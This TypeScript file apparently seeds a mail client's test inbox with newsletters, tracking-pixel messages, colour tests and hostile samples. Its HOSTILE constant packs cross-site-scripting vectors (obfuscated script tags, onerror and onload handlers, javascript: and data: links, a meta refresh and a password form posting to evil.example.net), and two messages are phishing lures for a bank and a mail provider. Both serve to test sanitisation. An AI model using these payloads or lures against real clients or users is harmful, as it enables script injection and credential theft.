import { CONTENT_BASE } from '../../mail/types';
import { paragraphs, person, type SeedMessage } from '../seedMessage';
import { SHOPLY, TIDE } from './people';

const picture = (name: string) => `${CONTENT_BASE}/mail/${name}`;

const WEEK_IN_PICTURES = `<!doctype html>
<html>
<head><meta charset="utf-8"><style>.headline{font-size:26px;line-height:32px}@media (max-width:480px){.half{width:100%!important}}</style></head>
<body style="margin:0;background:#eef2f4">
<table role="presentation" width="100%" cellpadding="0" cellspacing="0" bgcolor="#eef2f4"><tr><td align="center">
  <table role="presentation" width="600" cellpadding="0" cellspacing="0" bgcolor="#ffffff" style="font-family:Georgia,serif;color:#1d2a33">
    <tr><td style="padding:24px 32px" class="headline">The week in pictures</td></tr>
    <tr><td><img src="${picture('harbour-600x280.png')}" width="600" height="280" alt="The harbour at dawn" style="display:block"></td></tr>
    <tr><td style="padding:24px 32px">
      <table role="presentation" width="100%" cellpadding="0" cellspacing="0"><tr>
        <td class="half" width="50%" valign="top" style="padding-right:12px"><img src="${picture('mill-256x160.png')}" width="256" height="160" alt="The mill"><p>The mill runs again after forty years.</p></td>
        <td class="half" width="50%" valign="top" style="padding-left:12px"><img src="${picture('ferry-256x160.png')}" width="256" height="160" alt="The ferry"><p>The last ferry of the season.</p></td>
      </tr></table>
    </td></tr>
    <tr><td style="padding:16px 32px;font-size:12px;color:#67757e">You get this letter because you asked for it. <a href="https://tide.example/unsubscribe?who=alice">Unsubscribe</a></td></tr>
  </table>
</td></tr></table>
</body>
</html>`;

const TRACKED_OFFERS = `<p>Three offers for you, until Sunday.</p>
<img src="${picture('offers-600x300.png')}" width="600" height="300" alt="A table with a lamp and two cups">
<img src="https://count.shoply-mail.example/a/1.gif" width="1" height="1" alt="">
<img src="https://count.shoply-mail.example/a/2.gif" width="1" height="1" alt="">
<img src="https://eye.adwatch.example/seen.png" style="display:none" alt="">
<img src="https://cdn.bannerhouse.example/lamp.png?open=1" width="320" height="200" alt="">
<p><a href="https://shoply.example/offers">See all offers</a></p>`;

const FIXED_COLOURS = `<table width="100%" bgcolor="#ffffff" cellpadding="16"><tr><td style="color:#000000">Black on white: the walls.</td></tr></table>
<table width="100%" cellpadding="16" style="background-color:#ffffcc"><tr><td><font color="#000000">Black on pale yellow: the doors.</font></td></tr></table>
<div style="background:#001a66;color:#ffffff;padding:16px">White on deep blue: the ceiling.</div>
<p style="color:#000">Which of the three do you like best?</p>`;

/** Many ways to run a script in a mail's page. The page must block all. A script that runs names the page "p". */
const HOSTILE = `<base href="https://evil.example.net/">
<meta http-equiv="refresh" content="0;url=https://evil.example.net/">
<!-- <head> --><script>document.title='p'</script>
<scr<meta name="viewport" content="width=device-width">ipt>document.title='p'</scr<meta name="viewport" content="width=device-width">ipt>
<p>You won a prize!</p>
<img/src=x/onerror=document.title='p'>
<img src="x"onerror="document.title='p'">
<svg onload="document.title='p'"><circle r="4"/></svg>
<p><a href="javascript:document.title='p'">Take it</a> <a href="data:text/html,<script>parent.document.title='p'</script>">or this one</a></p>
<form action="https://evil.example.net/take"><input name="password" autofocus onfocus="document.title='p'"><button>Send</button></form>`;

/** Messages from companies: newsletters, shops, phishing and pages that are hard to display. */
export function newsletters(): [number, SeedMessage][] {
  return [
    [
      87,
      {
        from: person('Harbour Bank', 'service@harbour-bank.example'),
        subject: 'Please confirm your account',
        html: paragraphs([
          'Your account is restricted. Sign in to lift the restriction:',
          '<a href="https://evil.example.net/login/">www.harbour-bank.example</a>',
        ]),
      },
    ],
    [86, { from: TIDE, subject: 'The week in pictures', html: WEEK_IN_PICTURES }],
    [85, { from: SHOPLY, subject: 'Offers for you', html: TRACKED_OFFERS }],
    [
      84,
      {
        from: person('Vorlix Mail Support', 'help@vorlix-mail.example.net'),
        subject: 'Your mailbox is almost full',
        html: paragraphs([
          'Dear user, your mailbox is almost full and will be closed today.',
          '<a href="https://evil.example.net/mailbox">Keep my mailbox</a>',
        ]),
      },
    ],
    [68, { from: person('Studio Lux', 'hello@studiolux.example'), subject: 'Colours', html: FIXED_COLOURS }],
    [67, { from: person('Prize Team', 'win@prizes.example'), subject: 'You won', html: HOSTILE }],
    [
      65,
      {
        from: SHOPLY,
        subject: 'Total $100',
        lines: ["Your voucher reads $100, $&amp; $' $1 and nothing else."],
        forwarded: true,
      },
    ],
    [
      59,
      {
        from: person('Craftly', 'hello@craftly.example'),
        subject: 'Confirm your address',
        html: paragraphs([
          'One step is left:',
          '<a href="https://craftly.example/confirm/8f31">Confirm address</a>',
          'Forgot your password? <a href="https://craftly.example/password">Reset password</a>',
        ]),
      },
    ],
    [
      54,
      {
        from: person('Shoply club', 'club@shoply.example'),
        subject: 'Welcome',
        lines: ['Welcome to the club. Your points are waiting.'],
        to: [person('', 'shoppi-k3v9x2m4q@vorlix.example')],
        addressId: 'ad_alice_shoppi-k3v9x2m4q',
      },
    ],
    [
      53,
      {
        from: TIDE,
        subject: 'Your topics',
        lines: ['You follow: harbours, mills, bridges.'],
        to: [person('Alice Hart', 'news@vorlix.example')],
        addressId: 'ad_alice_news',
      },
    ],
  ];
}

const TOPICS = [
  'The old lighthouse gets a new lamp, and the keeper stays.',
  'How a bakery of three people feeds a whole island.',
  'Why the night train is full again, and what it costs.',
  'A map of every bench with a view of the sea.',
  'The harbour museum opens its cellar for the first time.',
  'What the tide tells about the weather of next week.',
];

/** Plain messages for testing pages and search. */
export function digest(number: number): SeedMessage {
  const topic = TOPICS[number % TOPICS.length]!;
  return {
    from: TIDE,
    subject: `Digest ${number}`,
    lines: [topic, `This was digest number ${number}. Have a calm day.`],
  };
}
